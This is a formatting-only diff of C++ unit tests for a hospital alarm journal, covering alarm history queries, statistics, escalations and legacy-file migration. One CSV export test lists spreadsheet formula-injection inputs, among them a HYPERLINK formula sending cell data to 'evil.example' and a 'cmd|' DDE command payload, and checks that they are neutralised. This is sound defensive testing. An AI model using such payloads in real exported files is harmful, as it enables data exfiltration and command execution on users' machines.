@@ -105,13 +105,14 @@ TEST(JournalCsv, CellsASpreadsheetWouldRunAsFormulasAreMadeInert)
         QString exported;
     };
     const Case cases[] = {
-        {"=HYPERLINK(\"http://evil.example/?d=\"&A1,\"Klick\")", "'=HYPERLINK(\"http://evil.example/?d=\"&A1,\"Klick\")"},
+        {"=HYPERLINK(\"http://evil.example/?d=\"&A1,\"Klick\")",
+         "'=HYPERLINK(\"http://evil.example/?d=\"&A1,\"Klick\")"},
         {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
         {"-2+3", "'-2+3"},
         {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
         {"\t=1", "'\t=1"},
         {"\r=1", "'\r=1"},
-        {"-30", "-30"},     // a plain negative number stays a number
+        {"-30", "-30"}, // a plain negative number stays a number
         {"-1.5", "-1.5"},
         {"Dé=saturation", "Dé=saturation"},
         {"", ""},
@@ -154,15 +155,22 @@ protected:
     void SetUp() override
     {
         TJournal journal(TJournalOptions{path});
-        auto alarm = [&](const QString &aGuid, const QString &aBed, const QString &aSeverity, int aMinute,
+        auto alarm = [&](const QString &aGuid,
+                         const QString &aBed,
+                         const QString &aSeverity,
+                         int aMinute,
                          const QString &aDescription = "Désaturation ") {
             TJournalEvent e = JournalEvent(TJournalKind::AlarmReceived, night.addSecs(aMinute * 60));
             e.Guid = aGuid, e.Bed = aBed, e.Severity = aSeverity, e.Description = aDescription + aGuid;
             e.Parameter = "SpO2", e.Value = "85", e.Device = "mon";
             journal.Record(e);
         };
-        auto follow = [&](TJournalKind aKind, const QString &aGuid, int aMinute, int aSecond,
-                          const QString &aActor, const QString &aDetail) {
+        auto follow = [&](TJournalKind aKind,
+                          const QString &aGuid,
+                          int aMinute,
+                          int aSecond,
+                          const QString &aActor,
+                          const QString &aDetail) {
             TJournalEvent e = JournalEvent(aKind, night.addSecs(aMinute * 60 + aSecond));
             e.Guid = aGuid, e.Actor = aActor, e.Detail = aDetail;
             journal.Record(e);
@@ -187,8 +195,8 @@ protected:
     {
         std::vector<TAlarmHistoryRow> rows;
         QString error;
-        EXPECT_TRUE(WithJournalReader(path, [&](QSqlDatabase &db) { rows = QueryAlarmHistory(db, aFilter, error); },
-                                      error));
+        EXPECT_TRUE(WithJournalReader(
+            path, [&](QSqlDatabase &db) { rows = QueryAlarmHistory(db, aFilter, error); }, error));
         EXPECT_TRUE(error.isEmpty()) << error.toStdString();
         return rows;
     }
@@ -250,8 +258,8 @@ TEST_F(JournalQueriesTest, StatisticsCountByBedDayAndSeverity)
 {
     TJournalStatistics stats;
     QString error;
-    ASSERT_TRUE(WithJournalReader(path, [&](QSqlDatabase &db) { stats = QueryJournalStatistics(db, {}, error); },
-                                  error));
+    ASSERT_TRUE(WithJournalReader(
+        path, [&](QSqlDatabase &db) { stats = QueryJournalStatistics(db, {}, error); }, error));
     ASSERT_TRUE(error.isEmpty()) << error.toStdString();
     ASSERT_EQ(stats.Beds.size(), 2u);
     EXPECT_EQ(stats.Beds[0].Bed, "BED 7");
@@ -305,12 +313,15 @@ TEST(JournalOneAlarm, IsCountedOnceHoweverOftenItIsListed)
     std::vector<TJournalRow> timeline;
     TJournalVerification verified;
     QString error;
-    ASSERT_TRUE(WithJournalReader(path, [&](QSqlDatabase &db) {
-        history = QueryAlarmHistory(db, {}, error);
-        stats = QueryJournalStatistics(db, {}, error);
-        timeline = QueryAlarmTimeline(db, "sys", error);
-        verified = VerifyJournal(db);
-    }, error));
+    ASSERT_TRUE(WithJournalReader(
+        path,
+        [&](QSqlDatabase &db) {
+            history = QueryAlarmHistory(db, {}, error);
+            stats = QueryJournalStatistics(db, {}, error);
+            timeline = QueryAlarmTimeline(db, "sys", error);
+            verified = VerifyJournal(db);
+        },
+        error));
     ASSERT_TRUE(error.isEmpty()) << error.toStdString();
     ASSERT_EQ(history.size(), 2u);
     EXPECT_EQ(history[0].Guid, "again");
@@ -326,10 +337,13 @@ TEST(JournalOneAlarm, IsCountedOnceHoweverOftenItIsListed)
     std::vector<std::pair<TJournalKind, QString>> kinds;
     for (const TJournalRow &row : timeline)
         kinds.emplace_back(row.Event.Kind, row.Event.Bed);
-    EXPECT_EQ(kinds, (std::vector<std::pair<TJournalKind, QString>>{
-                         {TJournalKind::AlarmReceived, "BED 1"}, {TJournalKind::AlarmPainted, "BED 1"},
-                         {TJournalKind::AlarmListedAgain, "BED 2"}, {TJournalKind::AlarmPainted, "BED 2"},
-                         {TJournalKind::AlarmListedAgain, "BED 3"}, {TJournalKind::AlarmPainted, "BED 3"}}));
+    EXPECT_EQ(kinds,
+              (std::vector<std::pair<TJournalKind, QString>>{{TJournalKind::AlarmReceived, "BED 1"},
+                                                             {TJournalKind::AlarmPainted, "BED 1"},
+                                                             {TJournalKind::AlarmListedAgain, "BED 2"},
+                                                             {TJournalKind::AlarmPainted, "BED 2"},
+                                                             {TJournalKind::AlarmListedAgain, "BED 3"},
+                                                             {TJournalKind::AlarmPainted, "BED 3"}}));
     EXPECT_TRUE(verified.Whole()) << verified.Problems.join("; ").toStdString();
 }
 
@@ -363,8 +377,8 @@ TEST(JournalEscalations, CountedByBedAndLevel)
         QString error;
         THistoryFilter filter;
         filter.Bed = bed;
-        ASSERT_TRUE(WithJournalReader(path, [&](QSqlDatabase &db) { stats = QueryJournalStatistics(db, filter, error); },
-                                      error));
+        ASSERT_TRUE(WithJournalReader(
+            path, [&](QSqlDatabase &db) { stats = QueryJournalStatistics(db, filter, error); }, error));
         ASSERT_TRUE(error.isEmpty()) << error.toStdString();
         EXPECT_EQ(stats.EscalationsByLevel, byLevel);
         std::array<int, 2> counted{};
@@ -375,8 +389,8 @@ TEST(JournalEscalations, CountedByBedAndLevel)
     // The history's timeline of the alarm shows each level.
     std::vector<TJournalRow> timeline;
     QString error;
-    ASSERT_TRUE(
-        WithJournalReader(path, [&](QSqlDatabase &db) { timeline = QueryAlarmTimeline(db, "e2", error); }, error));
+    ASSERT_TRUE(WithJournalReader(
+        path, [&](QSqlDatabase &db) { timeline = QueryAlarmTimeline(db, "e2", error); }, error));
     QStringList shown;
     for (const TJournalRow &row : timeline)
         shown << JournalKindName(row.Event.Kind) + ' ' + row.Event.Detail;
@@ -421,8 +435,8 @@ protected:
     {
         TJournalStatistics stats;
         QString error;
-        EXPECT_TRUE(WithJournalReader(path, [&](QSqlDatabase &db) { stats = QueryJournalStatistics(db, aFilter, error); },
-                                      error));
+        EXPECT_TRUE(WithJournalReader(
+            path, [&](QSqlDatabase &db) { stats = QueryJournalStatistics(db, aFilter, error); }, error));
         EXPECT_TRUE(error.isEmpty()) << error.toStdString();
         return stats;
     }
@@ -453,7 +467,8 @@ protected:
             {"to within an hour", [&](auto &f) { f.To = start.addSecs(200 * 60); }},
             {"both within hours", [&](auto &f) { f.From = start.addSecs(30 * 60), f.To = start.addSecs(250 * 60); }},
             {"within one hour", [&](auto &f) { f.From = start.addSecs(50 * 60), f.To = start.addSecs(80 * 60); }},
-            {"a bed and a severity", [&](auto &f) { f.Bed = "BED 1", f.Severity = "medium", f.From = start.addSecs(60); }},
+            {"a bed and a severity",
+             [&](auto &f) { f.Bed = "BED 1", f.Severity = "medium", f.From = start.addSecs(60); }},
         };
         for (const Case &c : cases) {
             THistoryFilter filter;
@@ -468,7 +483,10 @@ protected:
     std::vector<TJournalEvent> written;
 };
 
-QString Stored(const QString &aText) { return aText.isNull() ? QString("") : aText; }
+QString Stored(const QString &aText)
+{
+    return aText.isNull() ? QString("") : aText;
+}
 
 // aEvents as the version before wrote them: texts in the rows, the day outside the hash.
 void WriteOldLayout(const QString &aPath, const std::vector<TJournalEvent> &aEvents)
@@ -483,10 +501,22 @@ void WriteOldLayout(const QString &aPath, const std::vector<TJournalEvent> &aEve
     for (const TJournalEvent &e : aEvents) {
         TJournalRow row{++id, JournalDay(e.StationTime), e, {}};
         previous = JournalRowHash(previous, row, TChainRule::WithoutDay);
-        const QVariantList values{row.Id, e.StationTime.toMSecsSinceEpoch(), row.Day, JournalKindName(e.Kind),
-                                  Stored(e.ServerTime), Stored(e.Bed), Stored(e.Device), Stored(e.Parameter),
-                                  Stored(e.Value), Stored(e.Severity), Stored(e.Description), Stored(e.Guid),
-                                  Stored(e.Destination), Stored(e.Actor), Stored(e.Detail), previous};
+        const QVariantList values{row.Id,
+                                  e.StationTime.toMSecsSinceEpoch(),
+                                  row.Day,
+                                  JournalKindName(e.Kind),
+                                  Stored(e.ServerTime),
+                                  Stored(e.Bed),
+                                  Stored(e.Device),
+                                  Stored(e.Parameter),
+                                  Stored(e.Value),
+                                  Stored(e.Severity),
+                                  Stored(e.Description),
+                                  Stored(e.Guid),
+                                  Stored(e.Destination),
+                                  Stored(e.Actor),
+                                  Stored(e.Detail),
+                                  previous};
         for (int i = 0; i < values.size(); ++i)
             q.bindValue(i, values[i]);
         ASSERT_TRUE(q.exec()) << q.lastError().text().toStdString();
@@ -533,7 +563,8 @@ TEST_F(JournalSummaryTest, AFileOfThePreviousLayoutIsBroughtUpCountsEachAlarmOnc
     EXPECT_EQ(Statistics({}).Beds[0].Alarms, 20);
     std::vector<TAlarmHistoryRow> history;
     QString error;
-    WithJournalReader(path, [&](QSqlDatabase &db) { history = QueryAlarmHistory(db, {}, error); }, error);
+    WithJournalReader(
+        path, [&](QSqlDatabase &db) { history = QueryAlarmHistory(db, {}, error); }, error);
     ASSERT_EQ(history.size(), 60u);
     EXPECT_EQ(history.back().Guid, "s0");
     EXPECT_EQ(history.back().SecondsToInCharge(), 0);
